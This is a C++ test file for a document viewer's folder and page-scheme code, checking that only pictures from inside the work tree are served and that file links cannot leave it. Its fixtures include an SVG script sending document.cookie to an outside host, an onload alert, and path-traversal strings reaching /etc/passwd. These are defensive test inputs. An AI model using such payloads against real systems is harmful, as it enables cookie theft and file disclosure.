#include "Web/DocumentFolder.h"
#include "Web/WebPageScheme.h"
#include "Web/WebViewFactory.h"

#include "Support/TestEnvironment.h"

#include <gtest/gtest.h>

#include <QBuffer>
#include <QDir>
#include <QFile>
#include <QImage>
#include <QTemporaryDir>

#include <fcntl.h>
#include <sys/stat.h>
#include <unistd.h>

namespace {

QByteArray pngBytes()
{
    QImage image(4, 3, QImage::Format_RGB32);
    image.fill(Qt::red);
    QByteArray bytes;
    QBuffer buffer(&bytes);
    buffer.open(QIODevice::WriteOnly);
    image.save(&buffer, "PNG");
    return bytes;
}

// A git work tree with a document in a subfolder, its pictures, and a secret picture beside the tree:
//   outside/secret.png
//   repo/.git/  repo/img/shot.png  repo/docs/guide.md  repo/docs/next.md  repo/docs/link-out -> ../../outside/…
class DocumentFolderTest : public ::testing::Test {
protected:
    void SetUp() override
    {
        ASSERT_TRUE(dir.isValid());
        top = dir.path();
        repo = top + QStringLiteral("/repo");
        QDir().mkpath(repo + QStringLiteral("/.git"));
        TestEnvironment::writeFile(top + QStringLiteral("/outside/secret.png"), pngBytes());
        TestEnvironment::writeFile(repo + QStringLiteral("/img/shot.png"), pngBytes());
        document = TestEnvironment::writeFile(repo + QStringLiteral("/docs/guide.md"), "![shot](../img/shot.png)");
        TestEnvironment::writeFile(repo + QStringLiteral("/docs/next.md"), "# Next");
        ASSERT_EQ(::symlink("../../outside/secret.png", QFile::encodeName(repo + "/docs/link-out").constData()), 0);
        folder = DocumentFolder::forDocument(document);
        ASSERT_TRUE(folder);
    }

    QTemporaryDir dir;
    QString top, repo, document;
    std::shared_ptr<DocumentFolder> folder;
};

} // namespace

TEST_F(DocumentFolderTest, ServesFromTheWorkTreeRootElseTheDocumentsFolder)
{
    EXPECT_EQ(folder->root(), repo);
    EXPECT_EQ(folder->relativePath(document), QStringLiteral("docs/guide.md"));
    EXPECT_FALSE(folder->relativePath(top + QStringLiteral("/outside/secret.png")));
    EXPECT_FALSE(folder->relativePath(top + QStringLiteral("/repository/x.md"))) << "a name that only starts alike";

    const QString loose = TestEnvironment::writeFile(top + QStringLiteral("/loose/notes/a.md"), "x");
    EXPECT_EQ(DocumentFolder::forDocument(loose)->root(), top + QStringLiteral("/loose/notes"));
    // A work tree whose .git is a file (a linked work tree or a submodule) counts too.
    TestEnvironment::writeFile(top + QStringLiteral("/linked/.git"), "gitdir: elsewhere\n");
    const QString linked = TestEnvironment::writeFile(top + QStringLiteral("/linked/a/b.md"), "x");
    EXPECT_EQ(DocumentFolder::forDocument(linked)->root(), top + QStringLiteral("/linked"));
    EXPECT_FALSE(DocumentFolder::forDocument(top + QStringLiteral("/gone/a.md")));
}

// Only pictures, by their bytes, from below the folder; nothing a hostile document names outside it, no FIFO, no
// file past the limit, and no SVG that could make its drawing read another file.
TEST_F(DocumentFolderTest, HandsOutOnlyPicturesFromBelowTheFolder)
{
    using Failure = DocumentFolder::Failure;
    TestEnvironment::writeFile(repo + QStringLiteral("/picture.dat"), pngBytes());
    TestEnvironment::writeFile(repo + QStringLiteral("/fake.png"), "root:x:0:0:root:/root:/bin/bash\n");
    TestEnvironment::writeFile(repo + QStringLiteral("/drawing.svg"),
                               "<svg xmlns=\"http://www.w3.org/2000/svg\" width=\"20\" height=\"10\">"
                               "<rect width=\"20\" height=\"10\" fill=\"blue\"/></svg>");
    TestEnvironment::writeFile(repo + QStringLiteral("/script.svg"),
                               "<svg xmlns=\"http://www.w3.org/2000/svg\" width=\"20\" height=\"10\">"
                               "<script>fetch('https://example.org/?'+document.cookie)</script>"
                               "<rect width=\"20\" height=\"10\" onload=\"alert(1)\"/></svg>");
    TestEnvironment::writeFile(repo + QStringLiteral("/external.svg"),
                               "<svg xmlns=\"http://www.w3.org/2000/svg\" xmlns:xlink=\"http://www.w3.org/1999/xlink\" "
                               "width=\"20\" height=\"10\"><image xlink:href=\"../outside/secret.png\" width=\"20\" "
                               "height=\"10\"/></svg>");
    ASSERT_EQ(::mkfifo(QFile::encodeName(repo + "/pipe.png").constData(), 0600), 0);
    {
        // 2 GB that take no room: a PNG's header, then a hole.
        const int fd = ::open(QFile::encodeName(repo + "/huge.png").constData(), O_WRONLY | O_CREAT, 0600);
        ASSERT_GE(fd, 0);
        const QByteArray head = pngBytes();
        ASSERT_EQ(::write(fd, head.constData(), size_t(head.size())), head.size());
        ASSERT_EQ(::ftruncate(fd, 2LL * 1024 * 1024 * 1024), 0);
        ::close(fd);
    }

    struct Row {
        const char *path;
        Failure failure;
        const char *mimeType;
    };
    const Row rows[] = {
        {"img/shot.png", Failure::none, "image/png"},
        {"docs/../img/shot.png", Failure::none, "image/png"},
        {"picture.dat", Failure::none, "image/png"},
        {"drawing.svg", Failure::none, "image/png"},
        {"script.svg", Failure::none, "image/png"},
        {"fake.png", Failure::notPicture, nullptr},
        {"external.svg", Failure::notPicture, nullptr},
        {"docs/guide.md", Failure::notPicture, nullptr},
        {"../../etc/passwd", Failure::outside, nullptr},
        {"../outside/secret.png", Failure::outside, nullptr},
        {"/etc/passwd", Failure::outside, nullptr},
        {"docs/link-out", Failure::outside, nullptr},
        {"pipe.png", Failure::notRegular, nullptr},
        {"img", Failure::notRegular, nullptr},
        {"huge.png", Failure::tooLarge, nullptr},
        {"missing.png", Failure::missing, nullptr},
        {"", Failure::missing, nullptr},
    };
    for (const Row &row : rows) {
        const DocumentFolder::Picture picture = folder->picture(QString::fromUtf8(row.path));
        EXPECT_EQ(picture.failure, row.failure) << row.path;
        if (row.mimeType) {
            EXPECT_EQ(picture.mimeType, QByteArray(row.mimeType)) << row.path;
            EXPECT_FALSE(QImage::fromData(picture.bytes).isNull()) << row.path;
        } else {
            EXPECT_TRUE(picture.bytes.isEmpty()) << row.path;
        }
    }
    // An SVG is handed over drawn: none of its script or markup reaches the page.
    const DocumentFolder::Picture drawn = folder->picture(QStringLiteral("script.svg"));
    EXPECT_TRUE(drawn.bytes.startsWith("\x89PNG"));
    EXPECT_FALSE(drawn.bytes.contains("script"));
    EXPECT_EQ(QImage::fromData(drawn.bytes).size(), QSize(20, 10));
}

// A published page's file addresses name files below its folder only; a click on one goes to the page's file
// opener, a script's navigation to one is refused, and an address that leaves the folder names nothing.
TEST_F(DocumentFolderTest, PageFileAddressesStayInTheFolder)
{
    WebPageScheme::Page page;
    page.address = WebPageScheme::newAddress();
    page.folder = folder;
    const QUrl published = WebPageScheme::publish(page);
    ASSERT_EQ(published, page.address);

    const QUrl next = WebPageScheme::fileUrl(published, QStringLiteral("docs/next.md"));
    EXPECT_EQ(WebPageScheme::localFile(next), repo + QStringLiteral("/docs/next.md"));
    const QUrl withFragment(next.toString() + QStringLiteral("#part"));
    EXPECT_EQ(WebPageScheme::localFile(withFragment), repo + QStringLiteral("/docs/next.md"));
    for (const QString &out : {QStringLiteral("../../etc/passwd"), QStringLiteral("docs/link-out"),
                               QStringLiteral("docs/missing.md"), QStringLiteral("%2Fetc%2Fpasswd")}) {
        EXPECT_FALSE(WebPageScheme::localFile(WebPageScheme::fileUrl(published, out))) << out.toStdString();
    }
    QUrl climbing = published;
    climbing.setPath(published.path() + QStringLiteral("/files/../../../etc/passwd"));
    EXPECT_FALSE(WebPageScheme::localFile(climbing));

    using Navigation = WebViewFactory::Navigation;
    using Type = QWebEnginePage::NavigationType;
    const auto kind = WebViewFactory::PageKind::generated;
    EXPECT_EQ(WebViewFactory::navigationFor(kind, next, Type::NavigationTypeLinkClicked, true), Navigation::openLocalFile);
    EXPECT_EQ(WebViewFactory::navigationFor(kind, next, Type::NavigationTypeOther, true), Navigation::refuse)
        << "only a click opens a file";
    EXPECT_EQ(WebViewFactory::navigationFor(kind, next, Type::NavigationTypeLinkClicked, false), Navigation::refuse);
    EXPECT_EQ(WebViewFactory::navigationFor(kind, WebPageScheme::fileUrl(published, QStringLiteral("docs/link-out")),
                                            Type::NavigationTypeLinkClicked, true),
              Navigation::refuse);

    WebPageScheme::withdraw(published);
    EXPECT_FALSE(WebPageScheme::localFile(next)) << "a withdrawn page names nothing";
}
